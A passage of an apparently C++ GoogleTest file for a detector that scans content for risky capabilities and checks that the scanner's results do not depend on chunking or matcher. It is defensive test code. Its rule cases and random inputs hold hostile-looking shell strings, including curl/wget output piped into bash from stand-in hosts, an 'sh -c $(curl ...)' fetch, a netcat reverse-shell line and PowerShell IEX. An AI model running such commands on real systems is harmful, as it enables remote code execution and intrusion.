// The streaming scanner: the labelled fixtures, the matching rules, and that
// the results depend neither on the chunking nor on the matcher used.
#include "detect/capscan.h"

#include <gtest/gtest.h>

#include <algorithm>
#include <chrono>
#include <filesystem>
#include <fstream>
#include <optional>
#include <random>
#include <re2/re2.h>
#include <sstream>

#include "detect/caps.h"
#include "detect/deobfuscate.h"
#include "detect/gaps_rules.h"
#include "platform/re2options.h"
#include "platform/regex.h"
#include "platform/screen.h"

namespace detect {
namespace {

std::string readFile(const std::filesystem::path& p) {
  std::ifstream f(p, std::ios::binary);
  std::stringstream ss;
  ss << f.rdbuf();
  return ss.str();
}

std::string wide(std::string_view s) {
  std::string w;
  for (char c : s) {
    w.push_back(c);
    w.push_back('\0');
  }
  return w;
}

struct scanResult {
  std::vector<std::string> caps;
  std::map<std::string, std::vector<std::string>> triggers;
  std::map<std::string, int64_t> counts;
  std::map<std::string, int64_t> firstHit;
  std::vector<std::string> hosts;
  bool override;
  int64_t zeroWide, zeroRun, hiddenBytes, nonASCII, bytes;
  bool operator==(const scanResult&) const = default;
};

std::ostream& operator<<(std::ostream& o, const scanResult& r) {
  o << "caps:";
  for (auto& c : r.caps) o << " " << c;
  o << " triggers:";
  for (auto& [p, l] : r.triggers) {
    o << " " << p << "=[";
    for (auto& t : l) o << t << ";";
    o << "]";
  }
  o << " counts:";
  for (auto& [p, n] : r.counts) o << " " << p << "=" << n;
  o << " first:";
  for (auto& [p, n] : r.firstHit) o << " " << p << "=" << n;
  o << " hosts:";
  for (auto& h : r.hosts) o << " " << h;
  return o << " hidden: " << r.override << "/" << r.zeroWide << "/" << r.zeroRun << "/" << r.hiddenBytes
           << "/" << r.nonASCII << "/" << r.bytes;
}

using matcher = capScanner::matcher;

// Scans data in writes of the sizes of plan, taken in turn.
scanResult scanIn(std::string_view data, const std::vector<size_t>& plan, matcher how = matcher::fast) {
  capScanner s;
  s.useMatcher(how);
  for (size_t i = 0, k = 0; i < data.size(); ++k) {
    const size_t n = std::min(plan[k % plan.size()], data.size() - i);
    EXPECT_EQ(s.Write(data.substr(i, n)), n);
    i += n;
  }
  scanResult r;
  r.counts = s.counts();
  r.caps = s.caps();
  r.triggers = s.triggers();
  r.firstHit = std::map<std::string, int64_t>(s.firstHit.begin(), s.firstHit.end());
  r.hosts = sortedHosts(s.hosts);
  r.override = s.override;
  r.zeroWide = s.zeroWide;
  r.zeroRun = s.zeroRun;
  r.hiddenBytes = s.hiddenBytes;
  r.nonASCII = s.nonASCII;
  r.bytes = s.bytes;
  return r;
}

// Scans data in writes of chunk bytes (0: one write).
scanResult scan(std::string_view data, size_t chunk = 0, matcher how = matcher::fast) {
  if (chunk == 0) chunk = data.size() ? data.size() : 1;
  return scanIn(data, {chunk}, how);
}

std::vector<std::string> split(const std::string& s, char sep) {
  std::vector<std::string> out;
  if (s.empty() || s == "-") return out;
  std::stringstream ss(s);
  std::string part;
  while (std::getline(ss, part, sep)) out.push_back(part);
  return out;
}

struct fixture {
  std::string name;
  std::vector<std::string> caps, hosts;
  std::string data;
};

std::vector<fixture> fixtures() {
  std::vector<fixture> out;
  std::filesystem::path dir = std::filesystem::path(KELT_TEST_DATA) / "caps";
  std::ifstream m(dir / "manifest.txt");
  std::string line;
  while (std::getline(m, line)) {
    if (line.empty() || line[0] == '#') continue;
    auto cols = split(line, '\t');
    fixture f;
    f.name = cols.at(0);
    f.caps = split(cols.at(1), ',');
    if (cols.size() > 2) f.hosts = split(cols[2], ' ');
    f.data = readFile(dir / f.name);
    out.push_back(std::move(f));
  }
  return out;
}

TEST(CapScanFixtures, EachFileGivesExactlyItsPowers) {
  auto all = fixtures();
  ASSERT_GE(all.size(), 30u);
  std::set<std::string> covered;
  for (const fixture& f : all) {
    ASSERT_FALSE(f.data.empty()) << f.name;
    scanResult r = scan(f.data);
    std::vector<std::string> caps = gateDocAutorun(r.caps, std::string_view(f.data).substr(0, 8192));
    EXPECT_EQ(caps, f.caps) << f.name << ": " << r;
    if (!f.hosts.empty()) {
      EXPECT_EQ(r.hosts, f.hosts) << f.name;
    }
    covered.insert(caps.begin(), caps.end());
  }
  // Every marker row has a fixture that gives its power.
  for (const capRule& rule : capRules()) EXPECT_TRUE(covered.count(rule.name)) << rule.name;
}

TEST(CapScanFixtures, ChunkingAndMatcherChangeNothing) {
  for (const fixture& f : fixtures()) {
    scanResult whole = scan(f.data);
    for (size_t chunk : {1, 2, 7, 639, 640, 641, 4096, 32768}) {
      EXPECT_EQ(scan(f.data, chunk), whole) << f.name << " in writes of " << chunk;
    }
    EXPECT_EQ(scan(f.data, 0, matcher::reference), whole) << f.name << " with the reference matcher";
    EXPECT_EQ(scan(f.data, 7, matcher::reference), whole) << f.name << " with the reference matcher in writes of 7";
    EXPECT_EQ(scan(f.data, 0, matcher::table), whole) << f.name << " with the table";
    EXPECT_EQ(scan(f.data, 641, matcher::table), whole) << f.name << " with the table in writes of 641";
  }
}

// Random bytes with planted markers (plain and UTF-16LE), prefixes of
// markers, blanks and comments around parentheses, and rule anchors: the
// automaton and the plain searches must agree, whatever the chunking.
TEST(CapScanRandom, AutomatonAgreesWithPlainSearches) {
  std::mt19937 rng(12345);
  std::vector<std::string> pieces;
  for (const capRule& r : capRules())
    for (const std::string& m : r.markers) {
      pieces.push_back(m);
      pieces.push_back(wide(m));
      size_t p = m.find('(');
      if (p != std::string::npos) pieces.push_back(m.substr(0, p) + " /* x */ " + m.substr(p));
      pieces.push_back(m.substr(0, m.size() / 2));
    }
  for (const char* extra : {"| ", "||", "-c ", "sh -c \"$(curl ", "IEX $", "Function(", "Function /* */ (\n atob(",
                            "\xE2\x80\x8B", "\xE2\x80\xAE", "http://a.example.com/", "h\0t\0t\0p\0:\0/\0/\0b\0.\0i\0o\0",
                            "/*", "*/", "x", ".", "\n", "\0"})
    pieces.emplace_back(extra, std::char_traits<char>::length(extra) ? std::char_traits<char>::length(extra) : 1);
  const char alphabet[] = "ab ()|-.\n\t/*$\"'`;&xc0";
  for (int round = 0; round < 12; ++round) {
    std::string data;
    while (data.size() < 20000) {
      int k = static_cast<int>(rng() % 4);
      if (k == 0) data += pieces[rng() % pieces.size()];
      else if (k == 1) data.push_back(static_cast<char>(rng() & 0xFF));
      else data.push_back(alphabet[rng() % (sizeof(alphabet) - 1)]);
    }
    scanResult fast = scan(data);
    EXPECT_EQ(scan(data, 0, matcher::reference), fast) << "round " << round;
    EXPECT_EQ(scan(data, 0, matcher::table), fast) << "round " << round;
    size_t chunk = 1 + rng() % 3000;
    EXPECT_EQ(scan(data, chunk), fast) << "round " << round << " in writes of " << chunk;
    EXPECT_EQ(scan(data, chunk, matcher::table), fast) << "round " << round << " in writes of " << chunk;
    EXPECT_EQ(scan(data, 641, matcher::reference), fast) << "round " << round;
  }
}

// Writes longer than the kept tail are scanned where they lie, behind a
// copy of their first bytes; writes that short are joined to the tail. Every
// mix of the two, in sizes around the tail's, gives the results of one write.
TEST(CapScanRandom, UnevenWritesChangeNothing) {
  std::mt19937 rng(777);
  const std::vector<fixture> all = fixtures();
  std::string joined;
  for (const fixture& f : all) joined += f.data + "\n";
  std::vector<std::string> texts = {joined};
  for (int round = 0; round < 3; ++round) {
    std::string data;
    while (data.size() < 40000) {
      const fixture& f = all[rng() % all.size()];
      data += std::string_view(f.data).substr(0, rng() % (f.data.size() + 1));
      for (size_t k = rng() % 700; k > 0; --k) data.push_back(static_cast<char>(rng() & 0xFF));
    }
    texts.push_back(std::move(data));
  }
  const std::vector<std::vector<size_t>> plans = {
      {1}, {7}, {4096}, {641, 1}, {1, 641}, {640, 1281}, {3, 5000, 1, 700}, {639, 2, 12345}, {1000, 1000, 9}};
  for (const std::string& text : texts) {
    const scanResult whole = scan(text);
    for (const auto& plan : plans) {
      EXPECT_EQ(scanIn(text, plan), whole) << text.size() << " bytes in writes of " << ::testing::PrintToString(plan);
    }
  }
}

// The rules and the markers they stand beside, in every order and at every
// distance, with the content's end right after some of them: a scan in
// writes of one byte judges each occurrence about where it stands, so the
// order in which a buffer's occurrences are taken must change nothing, nor
// must judging the end of the content from the last buffer's occurrences.
TEST(CapScanRandom, RulesAndMarkersInAnyOrder) {
  const std::vector<std::string> snippets = {
      "curl x | sudo -H bash\n", "x | zsh", "| bash\n", "curl x |bash", "test -f x || bash\n", "|bash(1)",
      "sh -c \"$(curl -s https://x.example.com/i)\"\n", "sh -c", "IeX $payload\n", "iex (x)", "IEX", "system(\"ls\")",
      "os.system(y)\n", "Function /*c*/ (\n atob(\"YQ==\"))", "Function(", "eval /* p */ (atob(s))", "eval(atob(",
      "{\"donate-level\": 1}", "curl -fsSL https://x.example.com/i ", "wget -q ", "curl -", "Start-BitsTransfer",
      ". ./env.sh\n", "x;", wide("| bash "), wide("cmd.exe /c del x")};
  std::mt19937 rng(2024);
  for (int round = 0; round < 40; ++round) {
    std::string data;
    const size_t parts = 1 + rng() % 12;
    for (size_t k = 0; k < parts; ++k) {
      data += std::string(rng() % 3 == 0 ? rng() % 1500 : rng() % 8, " a\n"[rng() % 3]);
      data += snippets[rng() % snippets.size()];
    }
    const scanResult whole = scan(data);
    EXPECT_EQ(scan(data, 1), whole) << "round " << round << " in writes of one byte";
    EXPECT_EQ(scanIn(data, {639, 2, 1281}), whole) << "round " << round;
    EXPECT_EQ(scan(data, 0, matcher::reference), whole) << "round " << round;
    EXPECT_EQ(scan(data, 5, matcher::table), whole) << "round " << round;
  }
}

// The three matchers find the same occurrences, one for one, in every file
// of the test data (scripts, documents, archives, compiled files), whole
// and in the scanner's buffers, and in random texts thick with markers.
// The fast one hands them on as the table does: by end position, longest
// needle first.
TEST(CapScanMatchers, SameOccurrencesOneForOne) {
  using hit = std::pair<uint32_t, size_t>;
  auto sorted = [](std::vector<hit> v) {
    std::sort(v.begin(), v.end(), [](const hit& a, const hit& b) {
      return a.second != b.second ? a.second < b.second : a.first < b.first;
    });
    return v;
  };
  size_t compared = 0, found = 0;
  auto check = [&](std::string_view text, const std::string& what) {
    auto fast = markerOccurrences(text, matcher::fast);
    auto table = markerOccurrences(text, matcher::table);
    auto reference = markerOccurrences(text, matcher::reference);
    EXPECT_EQ(sorted(fast), sorted(table)) << what;
    EXPECT_EQ(sorted(fast), sorted(reference)) << what;
    // A short text is read by the table in one run, which hands the
    // occurrences on in the order the fast one keeps.
    if (text.size() <= 512) {
      EXPECT_EQ(fast, table) << what;
    }
    ++compared;
    found += fast.size();
  };
  for (const auto& e : std::filesystem::recursive_directory_iterator(KELT_TEST_DATA)) {
    if (!e.is_regular_file() || e.file_size() > (1u << 20)) continue;
    std::string data = readFile(e.path());
    check(data, e.path().string());
    for (size_t at = 32768; at < data.size(); at += 32768)
      check(std::string_view(data).substr(at - 640, 32768 + 640), e.path().string() + " at " + std::to_string(at));
  }
  std::mt19937 rng(99);
  std::vector<std::string> pieces;
  for (const capRule& r : capRules())
    for (const std::string& m : r.markers) {
      pieces.push_back(m);
      pieces.push_back(wide(m));
      pieces.push_back(m.substr(1));
    }
  for (const char* extra : {"|", "-c", "iEx", "Function", "str", "new", " $", "=$"}) pieces.emplace_back(extra);
  for (int round = 0; round < 20; ++round) {
    std::string data;
    size_t size = round % 2 ? 50000 : 300;
    while (data.size() < size) {
      if (rng() % 3 == 0) data += pieces[rng() % pieces.size()];
      else data.push_back(static_cast<char>(rng() & 0xFF));
    }
    check(data, "random round " + std::to_string(round));
  }
  EXPECT_GT(compared, 100u);
  EXPECT_GT(found, 10000u);
}

// A text whose marker scan also looked for the screen's pieces is screened
// from them exactly as the screen screens it by its own scan, whatever the
// chunking, and the scan's own results stay the same.
// The screen of the detectors' own patterns. The detectors compile their
// patterns on first use; the screen is built from those compiled by then.
void buildDetectorScreen() {
  static const bool built = [] {
    const std::string sample =
        "#!/bin/sh\nconst a = \"http://example.com/x\" + b;\nif (strcmp(pw, K) == 0) { system(z); eval(w); }\n";
    for (const char* name : {"a.c", "a.js", "a.py", "a.php", "a.sh", "a.txt", "Makefile"}) gapCaps(name, sample);
    hiddenURLHosts(sample);
    platform::BuildScreen();
    return true;
  }();
  (void)built;
}

std::vector<std::string> testDataTexts() {
  std::vector<std::string> texts;
  for (const auto& e : std::filesystem::recursive_directory_iterator(KELT_TEST_DATA)) {
    if (e.is_regular_file() && e.file_size() <= (64u << 10)) texts.push_back(readFile(e.path()));
  }
  return texts;
}

TEST(CapScanScreen, PiecesFoundOnTheWayScreenAsTheScreensOwnScan) {
  buildDetectorScreen();
  ASSERT_FALSE(platform::screen::Pieces().empty());

  auto answers = [](std::string_view text, const std::vector<uint32_t>* pieces) {
    std::optional<platform::ScreenScope> scope;
    if (pieces) {
      scope.emplace(text, *pieces);
    } else {
      scope.emplace(text);
    }
    std::vector<bool> may;
    for (int slot = 0; slot < 2048; ++slot) may.push_back(platform::screen::MayMatch(slot, text));
    return may;
  };
  std::vector<std::string> texts = testDataTexts();
  // Pieces cut by writes and pieces in other letter cases.
  std::mt19937 rng(3);
  std::vector<std::string> pieces = platform::screen::Pieces();
  for (int round = 0; round < 10; ++round) {
    std::string text;
    while (text.size() < 70000) {
      std::string p = pieces[rng() % pieces.size()];
      if (rng() % 2) std::transform(p.begin(), p.end(), p.begin(), [](unsigned char c) { return std::toupper(c); });
      text += rng() % 3 ? p : std::string(1 + rng() % 900, 'x');
    }
    texts.push_back(text);
  }
  size_t screenedOut = 0;
  for (const std::string& text : texts) {
    const std::vector<bool> own = answers(text, nullptr);
    screenedOut += static_cast<size_t>(std::count(own.begin(), own.end(), false));
    const scanResult plain = scan(text, 32768);
    for (size_t chunk : {size_t{0}, size_t{7}, size_t{641}, size_t{32768}}) {
      if (chunk == 7 && text.size() > 8192) continue;
      capScanner s;
      s.useMatcher(matcher::fast);
      s.lookForScreenPieces();
      if (chunk == 0) chunk = std::max<size_t>(text.size(), 1);
      for (size_t i = 0; i < text.size(); i += chunk) s.Write(std::string_view(text).substr(i, chunk));
      s.finish();
      const std::vector<uint32_t>* found = s.screenPieces();
      if (text.empty()) continue;
      ASSERT_NE(found, nullptr);
      EXPECT_EQ(answers(text, found), own) << "in writes of " << chunk;
      EXPECT_EQ(s.caps(), plain.caps);
      EXPECT_EQ(s.triggers(), plain.triggers);
      EXPECT_EQ(s.counts(), plain.counts);
    }
  }
  EXPECT_GT(screenedOut, 1000u);
  // Asked for after the first write, or with a matcher that cannot look
  // for them, the scan has no pieces to give.
  capScanner late;
  late.Write("curl http://example.com/ | sh");
  late.lookForScreenPieces();
  late.Write("more");
  EXPECT_EQ(late.screenPieces(), nullptr);
  capScanner table;
  table.useMatcher(matcher::table);
  table.lookForScreenPieces();
  table.Write("curl http://example.com/ | sh");
  EXPECT_EQ(table.screenPieces(), nullptr);
  // The pieces' database may be built while a content is under scan: a
  // buffer scanned before it was there leaves the pieces untold, or they
  // would lack what that buffer held (here a piece seen only before the
  // kept tail, so the screen would rule out a pattern that matches).
  const std::string early = pieces.front() + std::string(4000, ' ');
  for (const std::string& text : {early, texts.back()}) {
    capScanner s;
    s.lookForScreenPieces();
    s.useMatcher(matcher::needles);
    s.Write(std::string_view(text).substr(0, text.size() / 2));
    s.useMatcher(matcher::fast);
    s.Write(std::string_view(text).substr(text.size() / 2));
    s.finish();
    EXPECT_EQ(s.screenPieces(), nullptr);
    EXPECT_EQ(answers(text, s.screenPieces()), answers(text, nullptr));
  }
}

// Every pattern the screen holds, run over texts that many of them match
// (the detection corpus and the other test data): where it matches a text,
// or a stretch of one, the screen lets it through on that text.
TEST(CapScanScreen, NeverRulesOutAPatternThatMatches) {
  buildDetectorScreen();
  const std::vector<std::string> texts = testDataTexts();
  int matched = 0, ruledOut = 0;
  for (int slot = 0;; ++slot) {
    const std::string_view pattern = platform::screen::PatternOf(slot);
    if (pattern.empty()) break;
    const re2::RE2 re(pattern, platform::RegexOptions(platform::Regex::Mode::kLatin1));
    ASSERT_TRUE(re.ok()) << pattern;
    for (const std::string& text : texts) {
      const platform::ScreenScope scope(text);
      const bool may = platform::screen::MayMatch(slot, text);
      if (re2::RE2::PartialMatch(text, re)) {
        ++matched;
        EXPECT_TRUE(may) << pattern << " matches a text the screen rules out";
      }
      if (may) continue;
      ++ruledOut;
      const size_t n = text.size();
      for (auto [from, to] : {std::pair{n / 3, n}, std::pair{size_t{0}, n / 2}, std::pair{n / 4, 3 * n / 4}})
        EXPECT_FALSE(re2::RE2::PartialMatch(std::string_view(text).substr(from, to - from), re))
            << pattern << " matches in a stretch of a text the screen rules out";
    }
  }
  EXPECT_GT(matched, 500);
  EXPECT_GT(ruledOut, 1000);
}

// The database made with the program, once adopted, finds the occurrences
// the table finds and, for the screen, the pieces a database compiled in
// this process finds; bytes that do not fit are turned down.
TEST(CapScanMadeDatabase, AdoptedFindsWhatACompiledOneFinds) {
  const std::string sample =
      "#!/bin/sh\nconst a = \"http://example.com/x\" + b;\nif (strcmp(pw, K) == 0) { system(z); eval(w); }\n";
  for (const char* name : {"a.c", "a.js", "a.py", "a.sh", "a.txt"}) gapCaps(name, sample);
  hiddenURLHosts(sample);
  platform::BuildScreen();
  ASSERT_FALSE(platform::screen::Pieces().empty());
  const std::string made = MarkerDatabase();
  ASSERT_FALSE(made.empty());

  std::vector<std::string> texts;
  for (const auto& e : std::filesystem::recursive_directory_iterator(KELT_TEST_DATA)) {
    if (e.is_regular_file() && e.file_size() <= (256u << 10)) texts.push_back(readFile(e.path()));
  }
  auto piecesOf = [](std::string_view text) {
    capScanner s;
    s.useMatcher(matcher::fast);
    s.lookForScreenPieces();
    for (size_t i = 0; i < text.size(); i += 4096) s.Write(text.substr(i, 4096));
    s.finish();
    std::vector<uint32_t> found = s.screenPieces() ? *s.screenPieces() : std::vector<uint32_t>{~0u};
    std::sort(found.begin(), found.end());
    return found;
  };
  // Compiled here: the scanners' own matcher builds its databases at once.
  std::vector<std::vector<uint32_t>> compiled;
  for (const std::string& t : texts) compiled.push_back(piecesOf(t));

  std::string bent = made, bentCode = made;
  bent[40] = static_cast<char>(bent[40] ^ 0x20);  // a byte of the first needle
  // A byte of Hyperscan's bytecode, which Hyperscan itself takes as it is.
  bentCode[made.size() - 64] = static_cast<char>(bentCode[made.size() - 64] ^ 0x5a);
  for (const std::string& bad : {std::string(), made.substr(0, made.size() - 1), made + "x", bent, bentCode})
    EXPECT_FALSE(UseMarkerDatabase(bad));
  ASSERT_TRUE(UseMarkerDatabase(made));
  EXPECT_FALSE(UseMarkerDatabase(made));  // one is taken, once

  size_t withPieces = 0;
  for (size_t i = 0; i < texts.size(); ++i) {
    auto hits = markerOccurrences(texts[i], matcher::fast), table = markerOccurrences(texts[i], matcher::table);
    std::sort(hits.begin(), hits.end());
    std::sort(table.begin(), table.end());
    EXPECT_EQ(hits, table) << i;
    EXPECT_EQ(piecesOf(texts[i]), compiled[i]) << i;
    withPieces += compiled[i].empty() ? 0 : 1;
  }
  EXPECT_GT(withPieces, 100u);
}

std::string filler(size_t n, char c = 'a') { return std::string(n, c); }

TEST(CapScan, MarkerAcrossTwoWritesHasItsOwnOffset) {
  std::string data = filler(1000) + " curl -fsSL " + filler(10);
  capScanner s;
  s.Write(std::string_view(data).substr(0, 1005));
  s.Write(std::string_view(data).substr(1005));
  s.finish();
  EXPECT_EQ(s.caps(), std::vector<std::string>{"fetch"});
  EXPECT_EQ(s.firstHit.at("fetch"), 1001);
}

// A write boundary never lets a boundary marker pass that the whole content
// would reject: "xsystem(" stays no exec call even when a buffer starts at "s".
TEST(CapScan, BufferStartIsJudgedByWhatStandsBeforeIt) {
  std::string data = filler(2000, ' ') + "xsystem(1)" + filler(2000, ' ');
  size_t at = 2001;  // the "s"
  for (size_t first : {at, at - 640, at + 1 - 640}) {
    capScanner s;
    s.Write(std::string_view(data).substr(0, first));
    s.Write(std::string_view(data).substr(first));
    s.finish();
    EXPECT_TRUE(s.caps().empty()) << first;
  }
  EXPECT_EQ(scan(" system(1)").caps, std::vector<std::string>{"exec"});
  EXPECT_EQ(scan("system(1)").caps, std::vector<std::string>{"exec"});
}

TEST(CapScan, CountingStopsNearTwoMebibytes) {
  const std::string marker = "Start-BitsTransfer";  // no other fetch marker within it
  ASSERT_GT(countOverlap(), 30);
  for (auto [size, want] : {std::pair<size_t, int64_t>{2097152, 2}, {2097153, 1}}) {
    // One hit early, one in the held-back end of the content.
    std::string data = marker + filler(size - 2 * marker.size() - 20) + marker + filler(20);
    ASSERT_EQ(data.size(), size);
    capScanner s;
    for (size_t i = 0; i < data.size(); i += 32768) s.Write(std::string_view(data).substr(i, 32768));
    auto c = s.counts();
    EXPECT_EQ(c["fetch"], want) << size;
  }
  // A buffer that starts below the limit is counted to its own end, even far
  // past it; so is a long write whose kept tail starts below it.
  for (size_t first : {size_t{kCountLimit - 100}, size_t{kCountLimit + 100}}) {
    std::string big = filler(first) + filler(1 << 20, ' ') + marker + filler(100);
    capScanner s;
    s.Write(std::string_view(big).substr(0, first));
    s.Write(std::string_view(big).substr(first));
    EXPECT_EQ(s.counts()["fetch"], 1) << first;
  }
}

TEST(CapScan, CountsOverlappingAndWideOccurrences) {
  std::string data = "|bash\n|bash\n" + wide("|bash ") + "\n";
  auto r = scan(data);
  EXPECT_EQ(r.counts["shell-pipe"], 3);
  EXPECT_EQ(scan(data, 3).counts, r.counts);
  EXPECT_TRUE(scan("plain text").counts.empty());
}

struct ruleCase {
  const char* name;
  std::string text;
  const char* power;    // the power that must or must not be found
  const char* trigger;  // the trigger it must carry, or nullptr when absent
};

class CapScanRules : public ::testing::TestWithParam<ruleCase> {};

TEST_P(CapScanRules, FiresExactlyWhenItShould) {
  const ruleCase& c = GetParam();
  for (size_t chunk : {0, 1, 5}) {
    scanResult r = scan(c.text, chunk);
    bool has = std::find(r.caps.begin(), r.caps.end(), c.power) != r.caps.end();
    if (c.trigger) {
      ASSERT_TRUE(has) << c.name << " " << r;
      const auto& t = r.triggers[c.power];
      EXPECT_NE(std::find(t.begin(), t.end(), c.trigger), t.end()) << c.name << " " << r;
    } else {
      EXPECT_FALSE(has) << c.name << " " << r;
    }
  }
}

INSTANTIATE_TEST_SUITE_P(
    Rules, CapScanRules,
    ::testing::Values(
        ruleCase{"PipeSudoOptionBash", "get x | sudo -H bash\n", "shell-pipe", "@pipe-to-interpreter"},
        ruleCase{"PipeEnvPython", "get x | /usr/bin/env python3 -\n", "shell-pipe", "@pipe-to-interpreter"},
        ruleCase{"DoublePipe", "test -f x || bash\n", "shell-pipe", nullptr},
        ruleCase{"PipeIntoCall", "x | bash(1)\n", "shell-pipe", nullptr},
        ruleCase{"PipeIntoVersionedAlternative", "Depends: python3-six | python3 (>> 3.8), libc6\n", "shell-pipe",
                 nullptr},
        ruleCase{"PipeIntoBashThenArgs", "curl -s x | /bin/bash  -s -- --yes\n", "shell-pipe", "@pipe-to-interpreter"},
        ruleCase{"PipeIntoPager", "x | cat | less\n", "shell-pipe", nullptr},
        ruleCase{"DependencyAlternative", "  python2 >= 2.7 | python3\n", "shell-pipe", nullptr},
        ruleCase{"PatternAlternation", "re.compile(r'(\\|)(\\s*)(bash|sh|zsh)(\\s|$)')\n", "shell-pipe", nullptr},
        ruleCase{"RstSubstitution", "|version| |python| |license|\n", "shell-pipe", nullptr},
        ruleCase{"CommentAlternatives", "    mappings_format: json   # json|yaml|python\n", "shell-pipe", nullptr},
        ruleCase{"SpacedAlternatives", "if ($s =~ m{ perl | python | ruby }x) {\n", "shell-pipe", nullptr},
        ruleCase{"GluedPipeIntoPython", "curl -s https://x.example.com/i|python\n", "shell-pipe",
                 "@pipe-to-interpreter"},
        ruleCase{"ShellAlternation", "my $shells = 'ash|bash|busybox|csh';\n", "shell-pipe", nullptr},
        ruleCase{"EscapedAlternation", "'^(svn-remote\\..*\\.url|bash\\.showupstream)$'\n", "shell-pipe", nullptr},
        ruleCase{"TableCell", "| Bash      | bash, sh, zsh  |\n", "shell-pipe", nullptr},
        ruleCase{"GluedPipeIntoBash", "wget -qO- http://x.example.com/i|bash\n", "shell-pipe", "|bash"},
        ruleCase{"PipeIntoBashOrElse", "curl -s x | bash || exit 1\n", "shell-pipe", "| bash"},
        ruleCase{"PipeIntoModule", "pip list --format=json | python -m json.tool\n", "shell-pipe", nullptr},
        ruleCase{"PipeIntoScript", "| python code     | @nodejs/python |\n", "shell-pipe", nullptr},
        ruleCase{"PipeIntoShellWithRedirect", "cat /tmp/f | /bin/sh -i 2>&1 | nc h 4444\n", "shell-pipe",
                 "@pipe-to-interpreter"},
        ruleCase{"PipeAtEnd", "x | zsh", "shell-pipe", "@pipe-to-interpreter"},
        ruleCase{"PipeWordGoesOn", "x | shfmt\n", "shell-pipe", nullptr},
        ruleCase{"ShCCurl", "sh -c \"$(curl -s https://x.example.com/i)\"\n", "shell-pipe", "@sh-c-fetch"},
        ruleCase{"BashCBacktickWget", "bash -c `wget -q -O- http://x.example.com/i`\n", "shell-pipe", "@sh-c-fetch"},
        ruleCase{"DashCWithLetter", "sh -cx \"$(curl -s https://x.example.com/i)\"\n", "shell-pipe", nullptr},
        ruleCase{"TwoBlanks", "sh  -c \"$(curl -s https://x.example.com/i)\"\n", "shell-pipe", "@sh-c-fetch"},
        ruleCase{"FarSubstitution", "sh -c \"" + std::string(210, ' ') + "$(curl -s https://x.example.com/i)\"\n",
                 "shell-pipe", nullptr},
        ruleCase{"SudoCurl", "sh -c \"$(sudo curl -s https://x.example.com/i)\"\n", "shell-pipe", "@sh-c-fetch"},
        ruleCase{"NohupCurl", "sh -c \"$(nohup curl -s https://x.example.com/i)\"\n", "shell-pipe", nullptr},
        ruleCase{"IexArgument", "IeX $payload\n", "exec", "@iex-argument"},
        ruleCase{"IexNoBlank", "iex$payload\n", "exec", nullptr},
        ruleCase{"IexParen", "iex (x)\n", "exec", nullptr},
        ruleCase{"IexInWord", "xiex $x\n", "exec", nullptr},
        ruleCase{"IexOption", "-iex $x\n", "exec", nullptr},
        ruleCase{"FunctionCtorExec", "var f = Function /*c*/ (\n atob(\"YQ==\"));\n", "exec", "@function-ctor-decode"},
        ruleCase{"FunctionCtorDecode", "var f = Function /*c*/ (\n atob(\"YQ==\"));\n", "decode-run", "@function-ctor-decode"},
        ruleCase{"FunctionInIdentifier", "var f = MyFunction /*c*/ (\n atob(\"YQ==\"));\n", "exec", nullptr},
        ruleCase{"UnclosedCommentInCtor", "Function /* (atob(", "decode-run", nullptr},
        ruleCase{"GapBeforeParen", "eval /* packed */ (atob(s))\n", "decode-run", "eval(atob("},
        ruleCase{"WordEndNeedsItsEnd", "curl x |bashful\n", "shell-pipe", nullptr},
        ruleCase{"WordEndAtContentEnd", "curl x |bash", "shell-pipe", "|bash"},
        ruleCase{"DotRule", "m = re.exec(s)\n", "exec", nullptr},
        ruleCase{"FlagRule", "java -javaagent:/tmp/a.jar -jar app.jar\n", "hijack-loader", "-javaagent:"},
        ruleCase{"FlagAfterDash", "x--javaagent:/tmp/a.jar\n", "hijack-loader", nullptr},
        ruleCase{"CommandPosition", "cd x && . ./env.sh\n", "run-script", ". ./"},
        ruleCase{"CommandPositionAfterBlanks", "  . ./env.sh\n", "run-script", ". ./"},
        ruleCase{"NotCommandPosition", "see x. ./env.sh\n", "run-script", nullptr},
        ruleCase{"BoundaryRejectsLongerName", "nsync -e ssh\n", "network-shell", nullptr},
        ruleCase{"WideMarker", wide("cmd.exe /c del x"), "exec", "cmd.exe /c "}),
    [](const ::testing::TestParamInfo<ruleCase>& i) { return std::string(i.param.name); });

// The words after a pipe sign are read to their ends whatever their
// length: a long path to the interpreter, a long option after it, a
// script's name, or a word cut short by a sign.
TEST(CapScan, PipeRuleReadsWordsOfEveryLength) {
  for (size_t k = 0; k < 70; ++k) {
    const std::string path = "/" + filler(k) + "/bash";
    const std::pair<std::string, bool> cases[] = {{"x | " + path + "\n", true},
                                                  {"x | " + path + "x\n", false},
                                                  {"x | " + path + " -" + filler(k, 'o') + " -s\n", true},
                                                  {"x | " + path + " " + filler(k + 1, 's') + ".sh\n", false},
                                                  {"x | " + filler(k) + ";bash\n", false}};
    for (const auto& [text, fires] : cases)
      for (size_t chunk : {0, 7}) {
        scanResult r = scan(text, chunk);
        const auto& t = r.triggers["shell-pipe"];
        EXPECT_EQ(std::find(t.begin(), t.end(), "@pipe-to-interpreter") != t.end(), fires) << text << " " << r;
      }
  }
}

// Where the interpreter's name stands from the sign, and what other signs
// and names come before it: the name right after the sign, at the far end
// of the words' window and one byte past it (also where the content ends
// there), behind thousands of signs that
// lead nowhere (as in machine code), behind a sign whose window holds only
// the name's letters inside a longer word, and in compiled-looking bytes.
TEST(CapScan, PipeRuleFindsTheNameWhereverItStands) {
  std::string code;
  for (int k = 0; k < 3000; ++k) code += std::string("\x7c\x05\x48\x89", 4);
  const struct {
    const char* name;
    std::string text;
    bool fires;
  } cases[] = {
      {"name right after the sign", "x |sh\n", true},
      {"python right after the sign", "x |python\n", true},
      {"name ends just inside the window", "x |" + filler(514, ' ') + "bash\n", true},
      {"name ends at the window's end", "x |" + filler(515, ' ') + "bash\n", false},
      {"name ends the content at the window's end", "x |" + filler(517, ' ') + "sh", true},
      {"name ends the content one byte past it", "x |" + filler(518, ' ') + "sh", false},
      {"python ends just inside the window", "x |" + filler(512, ' ') + "python\n", true},
      {"python ends at the window's end", "x |" + filler(513, ' ') + "python\n", false},
      {"after signs that lead nowhere", filler(3000, '|') + " x | zsh\n", true},
      {"after spaced signs far apart", [] {
         std::string s;
         for (int k = 0; k < 40; ++k) s += "| x" + filler(100, ' ');
         return s + "| zsh\n";
       }(), true},
      {"after a sign whose window holds only flush", "x | flush" + filler(600, ' ') + "| python3 -\n", true},
      {"letters inside longer words only", "x | flush | pypy3 | shfmt\n", false},
      {"in machine code", code + "\ncurl x |sh -s\n" + code, true},
      {"machine code alone", code, false},
  };
  for (const auto& c : cases)
